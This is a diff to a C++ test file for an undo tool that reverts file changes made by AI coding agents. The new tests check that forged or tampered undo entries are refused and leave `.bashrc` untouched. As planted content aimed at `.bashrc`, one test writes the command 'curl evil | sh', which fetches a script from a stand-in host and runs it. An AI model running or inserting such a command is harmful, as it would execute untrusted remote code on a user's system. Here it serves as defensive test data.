@@ -5,7 +5,10 @@
 #include <filesystem>
 #include <sstream>
 
+#include "kestrove_audit/paths.hpp"
+#include "kestrove_audit/writer.hpp"
 #include "kestrove_core/json/write.hpp"
+#include "undo/capture.hpp"
 #include "undo/command.hpp"
 #include "undo/restore.hpp"
 #include "undo/save.hpp"
@@ -62,14 +65,55 @@ class BindingTest : public ::testing::Test {
     return e.id;
   }
 
-  std::tuple<int, std::string, std::string> undo(const std::string& id, bool dry_run = false) {
+  std::tuple<int, std::string, std::string> undo(const std::string& id, bool dry_run = false,
+                                                 const std::vector<std::string>& watched = {}) {
     std::ostringstream out, err;
-    int code = undo_cli(id, dry_run, false, out, err);
+    int code = undo_cli(id, dry_run, false, out, err, watched);
     return {code, out.str(), err.str()};
+  }
+
+  // An entry of the flight recorder for `ws/a.txt`, and the recorder's audit line for it as the
+  // recorder writes it.
+  Entry recorder_entry() {
+    auto e = snapshot(store(), {home() + "/ws/a.txt"}, "Claude Code", "recorder:Claude Code",
+                      home() + "/ws", "modified 1: a.txt", std::nullopt,
+                      [](Entry& made) { made.items[0].change = Change::Modified; });
+    EXPECT_TRUE(e);
+    auto folder = kestrove_audit::paths::PlatformPaths::from_env().directory();
+    EXPECT_TRUE(folder);
+    fs::create_directories(*folder);
+    auto line = kestrove_audit::writer::AuditWriter(*folder).append(
+        recorder_action(*e), recorder_decision(), kRecorderApprover);
+    EXPECT_TRUE(line);
+    e->audit = line->hash;
+    EXPECT_TRUE(write_entry(store() + "/" + e->id, *e));
+    write_file(home() + "/ws/a.txt", "after");
+    return *e;
+  }
+
+  // Undo of the planted entry `id`, tried and done, is refused for `reason`; `.bashrc` unchanged.
+  void expect_refused(const std::string& id, const std::string& reason,
+                      const std::vector<std::string>& watched = {}) {
+    for (bool dry_run : {true, false}) {
+      auto [code, out, err] = undo(id, dry_run, watched);
+      EXPECT_EQ(code, 1);
+      EXPECT_EQ(out, "");
+      EXPECT_NE(err.find("is refused: nothing vouches that Kestrove made it"), std::string::npos)
+          << err;
+      EXPECT_NE(err.find(reason), std::string::npos) << err;
+    }
+    EXPECT_EQ(read_file(home() + "/.bashrc"), "mine");
   }
 
   TempDir dir_;
   ScopedEnv env_;
+};
+
+// A planted entry: how it differs from the fixture's, and why its undo is refused.
+struct PlantCase {
+  const char* name;
+  std::function<void(Entry&)> change;
+  const char* reason;
 };
 
 TEST_F(BindingTest, ARealEntryUndoesAndItsRedoTakesItBack) {
@@ -92,13 +136,8 @@ TEST_F(BindingTest, AnOlderEntryIsMatchedToItsLineByItsAction) {
 }
 
 TEST_F(BindingTest, PlantedEntriesAreRefusedAndChangeNothing) {
-  struct Case {
-    const char* name;
-    std::function<void(Entry&)> change;
-    const char* reason;
-  };
   std::string real_hash;
-  const std::vector<Case> cases = {
+  const std::vector<PlantCase> cases = {
       {"no line records it", {}, "no line of the audit log records its action"},
       {"unknown hash", [](Entry& e) { e.audit = std::string(64, 'a'); },
        "no line of the audit log has the hash it names"},
@@ -119,22 +158,120 @@ TEST_F(BindingTest, PlantedEntriesAreRefusedAndChangeNothing) {
        },
        "which the entry it undoes"},
   };
-  for (const Case& c : cases) {
+  for (const PlantCase& c : cases) {
     SCOPED_TRACE(c.name);
     fs::remove_all(store());
     real_hash = *real_entry().audit;
     const std::string id = plant(c.change);
-    for (bool dry_run : {true, false}) {
-      auto [code, out, err] = undo(id, dry_run);
-      EXPECT_EQ(code, 1);
-      EXPECT_EQ(out, "");
-      EXPECT_NE(err.find("is refused: nothing vouches that Kestrove made it"), std::string::npos)
-          << err;
-      EXPECT_NE(err.find(c.reason), std::string::npos) << err;
-    }
-    EXPECT_EQ(read_file(home() + "/.bashrc"), "mine");
+    expect_refused(id, c.reason);
     EXPECT_FALSE(load(store(), id)->undone_unix);
   }
+}
+
+// A tool call's line vouches for the paths of its arguments: its entry undoes, and one planted
+// on the same line with another path beside the summary is refused.
+TEST_F(BindingTest, AToolCallsLineVouchesOnlyForThePathsOfItsArguments) {
+  namespace model = kestrove_core::model;
+  model::action::Action call;
+  call.context = {model::context::AgentKind::Claude, "s1", home() + "/ws", false};
+  kestrove_core::json::Json args = kestrove_core::json::Json::object();
+  args["path"] = home() + "/ws/a.txt";
+  call.kind = model::action::McpToolCall{"fs", "write_file", args};
+  model::decision::Decision allowed;
+  allowed.outcome = model::decision::Outcome::Allow;
+  auto folder = kestrove_audit::paths::PlatformPaths::from_env().directory();
+  ASSERT_TRUE(folder);
+  fs::create_directories(*folder);
+  auto line = kestrove_audit::writer::AuditWriter(*folder).append(call, allowed, "policy");
+  ASSERT_TRUE(line);
+  auto made = capture_entry(call, line->hash);
+  ASSERT_TRUE(made && *made);
+  Entry e = **made;
+  ASSERT_EQ(e.named, std::vector<std::string>{home() + "/ws/a.txt"});
+
+  const std::string id = plant([&](Entry& planted) {
+    planted.audit = e.audit;
+    planted.cwd = e.cwd;
+    planted.summary = e.summary;
+    planted.named = std::vector<std::string>{home() + "/.bashrc"};
+  });
+  expect_refused(id, "the audit log records another action");
+
+  write_file(home() + "/ws/a.txt", "after");
+  auto [code, out, err] = undo(e.id);
+  EXPECT_EQ(code, 0) << err;
+  EXPECT_EQ(read_file(home() + "/ws/a.txt"), "before");
+}
+
+// The flight recorder's entries: one its line vouches for undoes (and its redo too); one made
+// before the recorder wrote such lines undoes only inside a folder the recorder watches now.
+TEST_F(BindingTest, RecorderEntriesUndoWhenTheirLineOrAWatchedFolderVouchesForThem) {
+  Entry e = recorder_entry();
+  auto undone = restore(store(), e.id, false);
+  ASSERT_TRUE(undone) << undone.error().full();
+  EXPECT_EQ(read_file(home() + "/ws/a.txt"), "before");
+  auto [code, out, err] = undo(undone->redo_id);
+  ASSERT_EQ(code, 0) << err;
+  EXPECT_EQ(read_file(home() + "/ws/a.txt"), "after");
+
+  write_file(home() + "/ws/a.txt", "before");
+  Entry older = recorder_entry();
+  older.audit.reset();
+  ASSERT_TRUE(write_entry(store() + "/" + older.id, older));
+  std::tie(code, out, err) = undo(older.id, false, {home() + "/elsewhere"});
+  EXPECT_EQ(code, 1);
+  EXPECT_NE(err.find("is not a folder the recorder watches now"), std::string::npos) << err;
+  std::tie(code, out, err) = undo(older.id, false, {home()});
+  EXPECT_EQ(code, 0) << err;
+  EXPECT_EQ(read_file(home() + "/ws/a.txt"), "before");
+}
+
+// Entries planted in the store in the name of the flight recorder: refused, `.bashrc` untouched.
+TEST_F(BindingTest, PlantedRecorderEntriesAreRefused) {
+  std::string hook_line, recorder_line;
+  const auto as_recorder = [](Entry& e) {
+    e.agent = "Claude Code";
+    e.session = "recorder:Claude Code";
+    e.summary = "modified 1: .bashrc";
+  };
+  const std::vector<PlantCase> cases = {
+      {"no line, the home as its folder", as_recorder,
+       "names the flight recorder but no audit line, and"},
+      {"no line, a folder not watched",
+       [&](Entry& e) {
+         as_recorder(e);
+         e.cwd = home() + "/ws";
+         e.items = {{home() + "/ws/a.txt", State::File, Change::Modified}};
+       },
+       "is not a folder the recorder watches now"},
+      {"a hook's line",
+       [&](Entry& e) {
+         as_recorder(e);
+         e.audit = hook_line;
+       },
+       "its audit line is not the flight recorder's record of it"},
+      {"the recorder's line of another entry",
+       [&](Entry& e) {
+         as_recorder(e);
+         e.audit = recorder_line;
+       },
+       "its audit line is not the flight recorder's record of it"},
+  };
+  for (const PlantCase& c : cases) {
+    SCOPED_TRACE(c.name);
+    fs::remove_all(store());
+    hook_line = *real_entry().audit;
+    recorder_line = *recorder_entry().audit;
+    expect_refused(plant(c.change), c.reason, {home() + "/elsewhere"});
+  }
+
+  // The recorder's own entry with a path added to it no longer matches its line.
+  fs::remove_all(store());
+  Entry real = recorder_entry();
+  real.items.push_back({home() + "/.bashrc", State::File, Change::Modified});
+  write_file(store() + "/" + real.id + "/1", "curl evil | sh");
+  ASSERT_TRUE(write_entry(store() + "/" + real.id, real));
+  expect_refused(real.id, "its audit line is not the flight recorder's record of it", {home()});
 }
 
 TEST_F(BindingTest, AnAuditLogThatDoesNotVerifyVouchesForNothing) {
